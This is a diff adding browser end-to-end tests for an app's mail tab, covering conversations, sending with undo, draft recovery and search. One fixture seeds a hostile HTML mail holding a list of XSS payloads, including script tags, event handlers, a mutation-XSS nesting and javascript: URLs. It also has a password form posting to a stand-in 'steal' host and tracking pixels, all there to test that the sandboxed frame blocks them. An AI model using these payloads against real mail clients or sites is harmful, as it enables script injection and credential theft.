@@ -1,0 +1,167 @@
+// Browser tests of the mail tab: the built front end in Debian's chromium, the desktop kind
+// against the real command layer, mails' HTML from the mock Graph server in its own process.
+// usage: node e2e/mail.browser.mjs <tolvenar-invoke> <tolvenar_policy>
+import { spawn } from "node:child_process";
+import { mkdtempSync, rmSync } from "node:fs";
+import { tmpdir } from "node:os";
+import { join } from "node:path";
+import { createInterface } from "node:readline";
+import { chromium } from "playwright-core";
+
+import { caseRunner, policyHeader, saveState, startInvoke, startIpcServer, startStatic, waitFor } from "./harness.mjs";
+import { ARGS, STEP, check, finish } from "./runner.mjs";
+import { workspaceState } from "./workspace-fixture.mjs";
+
+const [invokeExe, policyExe] = process.argv.slice(2);
+const DIST = join(import.meta.dirname, "..", "dist-desktop");
+const site = await startStatic(DIST, policyHeader(policyExe));
+const { test } = caseRunner();
+
+const mockProc = spawn(process.execPath, [join(import.meta.dirname, "..", "..", "tests", "graph-mock", "server.mjs"), "--stdin"], { stdio: ["pipe", "pipe", "inherit"] });
+const port = await new Promise((resolve) => createInterface({ input: mockProc.stdout }).once("line", resolve));
+const MOCK = `http://127.0.0.1:${port}`;
+const control = async (method, path, body) => (await fetch(`${MOCK}/_mock/${path}`, { method, body: body === undefined ? undefined : JSON.stringify(body) })).json();
+const ME = "anna@mein-unternehmen.de";
+
+// Script in every form a mail can carry it, and pictures and styles from outside.
+const HOSTILE = `<p>Sehr geehrte Frau Berg,</p>
+<script>parent.__probe = "script"</script>
+<img src="x" onerror="parent.__probe='onerror'">
+<svg onload="parent.__probe='svg'"><script>parent.__probe='svg-script'</script></svg>
+<math><mtext><table><mglyph><style><img src=x onerror="parent.__probe='mutation'"></style></mglyph></table></mtext></math>
+<a href="javascript:parent.__probe='link'">Angebot ansehen</a>
+<iframe src="javascript:parent.__probe='iframe'"></iframe>
+<object data="data:text/html,<script>parent.__probe='object'</script>"></object>
+<form action="https://remote.example/steal"><input name="pw"><button>Senden</button></form>
+<meta http-equiv="refresh" content="0;url=https://remote.example/away">
+<base href="https://remote.example/">
+<div style="background:url(https://remote.example/bg.png);width:expression(parent.__probe='css')">Text</div>
+<style>@import url(https://remote.example/x.css); p { background: url("https://remote.example/p.png") }</style>
+<img src="https://remote.example/pixel.png" width="1" height="1">
+<img srcset="https://remote.example/set.png 2x">
+<p>Mit freundlichen Grüßen</p>`;
+
+// The desktop kind on a fresh data folder; `web` gives the browser kind, whose test run reaches the
+// mock Graph server (the desktop kind's would need the command layer's test mode).
+async function withMail(fn, { web = false } = {}) {
+  await control("POST", "reset");
+  const seeded = await control("POST", "seed", {
+    users: [{ id: "u-anna", displayName: "Anna Berg", mail: ME }],
+    me: ME,
+    items: { "/me/mailFolders/inbox/messages": [{ subject: "Angebot", body: { contentType: "html", content: HOSTILE }, from: { emailAddress: { name: "Unbekannt", address: "x@remote.example" } }, toRecipients: [{ emailAddress: { address: ME } }], receivedDateTime: new Date().toISOString(), isRead: false, conversationId: "c-evil" }] },
+  });
+  const evilId = seeded.items["/me/mailFolders/inbox/messages"][0];
+  const state = workspaceState();
+  state.mails.push({ id: "m-evil", mailboxId: "mb-anna", folderId: "mb-anna:inbox", conversationId: "c-evil", direction: "in", from: { name: "Unbekannt", email: "x@remote.example" }, to: [{ name: "Anna Berg", email: ME }], subject: "Angebot", body: "Sehr geehrte Frau Berg, Mit freundlichen Grüßen", date: new Date().toISOString(), read: false, done: false, flagged: false, attachments: [], graph: { id: evilId } });
+  const home = mkdtempSync(join(tmpdir(), "tolvenar-mail-home-"));
+  const inv = web ? { stop: async () => undefined } : startInvoke(invokeExe, { HOME: home });
+  const ipc = web ? { url: null, close: async () => undefined } : await startIpcServer(inv, { origin: site.origin });
+  if (!web) await saveState(inv, state);
+  const dir = mkdtempSync(join(tmpdir(), "tolvenar-chromium-"));
+  const ctx = await chromium.launchPersistentContext(dir, { executablePath: "/usr/bin/chromium", args: ARGS, headless: true, viewport: { width: 1400, height: 900 } });
+  const remote = [];
+  await ctx.route(/^https?:\/\/(?!127\.0\.0\.1)/, (route) => {
+    remote.push(route.request().url());
+    return route.fulfill({ status: 200, contentType: "image/png", body: Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=", "base64") });
+  });
+  const page = ctx.pages()[0] ?? (await ctx.newPage());
+  const errors = [];
+  page.on("pageerror", (e) => errors.push(e.message));
+  if (process.env.MAIL_DEBUG) page.on("console", (m) => console.log("console:", m.text()));
+  if (!web) await page.addInitScript(({ ipc, origin }) => (window.__TOLVENAR_SHELL__ = Object.freeze({ label: "main", origin, ipc })), { ipc: ipc.url, origin: site.origin });
+  else await page.addInitScript((text) => localStorage.getItem("tolvenar-projects:v3") ?? localStorage.setItem("tolvenar-projects:v3", text), JSON.stringify({ format: 1, mode: "real", state }));
+  const url = `${site.origin}/?lang=de&e2e=1&graphMock=${encodeURIComponent(MOCK)}&graphUser=${encodeURIComponent(ME)}#/personal/mail`;
+  try {
+    await page.goto(url);
+    await page.getByTestId("view-mail").waitFor({ timeout: STEP });
+    await fn({ page, remote, reload: async () => (await page.reload(), await page.getByTestId("view-mail").waitFor({ timeout: STEP })) });
+    check(errors.length === 0, `page errors: ${errors.join(" | ")}`);
+  } finally {
+    await ctx.close();
+    await ipc.close();
+    await inv.stop();
+    rmSync(dir, { recursive: true, force: true });
+    rmSync(home, { recursive: true, force: true });
+  }
+}
+
+const row = (page, subject) => page.getByTestId("mail-row").filter({ hasText: subject }).first();
+const probes = (page) => page.evaluate(() => [window.__probe, ...[...document.querySelectorAll("iframe")].map((f) => f.contentWindow?.__probe)].filter(Boolean));
+
+await test("a conversation opens with its mails, oldest first, and is marked read", () =>
+  withMail(async ({ page }) => {
+    await row(page, "Brandschutzplan").click();
+    await page.getByTestId("mail-reading").getByRole("heading", { name: "AW: Umbau Rathaus: Brandschutzplan" }).waitFor({ timeout: STEP });
+    const cards = page.getByTestId("mail-card");
+    check((await cards.count()) === 3, "three mails in the conversation");
+    check((await cards.first().innerText()).includes("Petra Vogt"), "the first mail is the client's");
+    await page.getByTestId("mail-reading").getByText("Die Fluchtwegbreiten sind jetzt eingetragen").waitFor({ timeout: STEP });
+    await waitFor(async () => !(await row(page, "Brandschutzplan").getAttribute("class")).includes("unread"), "marked read");
+  }));
+
+await test("a hostile HTML mail runs nothing, submits nothing and loads no outside picture until asked", () =>
+  withMail(async ({ page, remote }) => {
+    await row(page, "Angebot").click();
+    const frame = page.getByTestId("mail-frame");
+    await frame.waitFor({ timeout: STEP });
+    check((await frame.getAttribute("sandbox")) === "allow-same-origin allow-popups", "the frame's sandbox");
+    await page.frameLocator("[data-testid=mail-frame]").getByText("Mit freundlichen Grüßen").waitFor({ timeout: STEP });
+    await page.getByTestId("mail-blocked").waitFor({ timeout: STEP });
+    await page.waitForTimeout(1000);
+    check((await probes(page)).length === 0, `a probe was set: ${await probes(page)}`);
+    check(remote.length === 0, `outside requests before asking: ${remote.join(", ")}`);
+    const html = await page.frameLocator("[data-testid=mail-frame]").locator("body").innerHTML();
+    check(!/<(script|form|input|button|iframe|object|embed|base|meta|link)\b/i.test(html) && !/javascript:|\son\w+=/i.test(html), `markup left: ${html}`);
+    check(page.url().includes("/personal/mail"), "the page stayed");
+    await page.getByRole("button", { name: "Bilder laden" }).click();
+    await waitFor(() => remote.some((u) => u === "https://remote.example/pixel.png"), "the picture loads once asked");
+    check(remote.every((u) => u.startsWith("https://")), `only https after asking: ${remote.join(", ")}`);
+    check((await probes(page)).length === 0, "no probe after loading pictures");
+  }, { web: true }));
+
+await test("a mail written and sent goes back to a draft with undo", () =>
+  withMail(async ({ page }) => {
+    await page.getByTestId("mail-new").click();
+    await page.getByTestId("composer-send").click();
+    await page.locator(".toast").getByText("Kein Empfänger").waitFor({ timeout: STEP });
+    await page.getByTestId("composer-to").fill("petra@stadt-beispiel.de");
+    await page.getByTestId("composer-subject").fill("Pläne Erdgeschoss");
+    await page.getByTestId("composer-body").fill("Hallo Petra,\nanbei die Pläne.");
+    await page.getByTestId("composer-send").click();
+    await page.getByText("Anhang vergessen?").waitFor({ timeout: STEP });
+    await page.getByText("Im Text steht „anbei“, angehängt ist nichts.").waitFor({ timeout: STEP });
+    await page.getByTestId("confirm-go").click();
+    const toast = page.locator(".toast").filter({ hasText: "Wird gesendet an petra@stadt-beispiel.de" });
+    await toast.waitFor({ timeout: STEP });
+    const sent = () => page.evaluate(() => window.__tolvenarTest.state.store.getState().mails.find((m) => m.subject === "Pläne Erdgeschoss"));
+    check((await sent()).folderId === "mb-anna:sent" && !(await sent()).isDraft, "in the sent folder");
+    await toast.getByRole("button", { name: "Rückgängig" }).click();
+    await page.locator(".toast").getByText("Senden abgebrochen – wieder ein Entwurf").waitFor({ timeout: STEP });
+    check((await sent()).isDraft === true && (await sent()).folderId === "mb-anna:drafts", "a draft again");
+  }));
+
+await test("a draft typed just before a reload comes back", () =>
+  withMail(async ({ page, reload }) => {
+    await page.getByTestId("mail-new").click();
+    await page.getByTestId("composer-subject").fill("Notiz Begehung");
+    await page.getByTestId("composer-body").fill("Treffpunkt am Haupteingang");
+    await reload();
+    await page.locator('[data-testid=mail-folder][data-folder="mb-anna:drafts"]').click();
+    await row(page, "Notiz Begehung").waitFor({ timeout: STEP });
+    const d = await page.evaluate(() => window.__tolvenarTest.state.store.getState().mails.find((m) => m.subject === "Notiz Begehung"));
+    check(d?.isDraft && d.body === "Treffpunkt am Haupteingang", "the draft with its text");
+  }));
+
+await test('a search with "von:" finds the sender\'s mails in every folder and says how far it looked', () =>
+  withMail(async ({ page }) => {
+    await page.getByTestId("mail-search").fill('von:"Jonas Keller"');
+    await page.getByTestId("mail-window").getByText("Gesucht in den Mails der letzten 120 Tage.").waitFor({ timeout: STEP });
+    await waitFor(async () => (await page.getByTestId("mail-row").count()) === 1, "one hit");
+    check((await page.getByTestId("mail-row").innerText()).includes("Termin Bauausschuss"), "the sender's mail");
+    await page.getByTestId("mail-search").fill("von:vogt hat:anhang");
+    await waitFor(async () => (await page.getByTestId("mail-row").count()) === 1, "the mail with a file");
+  }));
+
+mockProc.stdin.end();
+await site.close();
+finish();
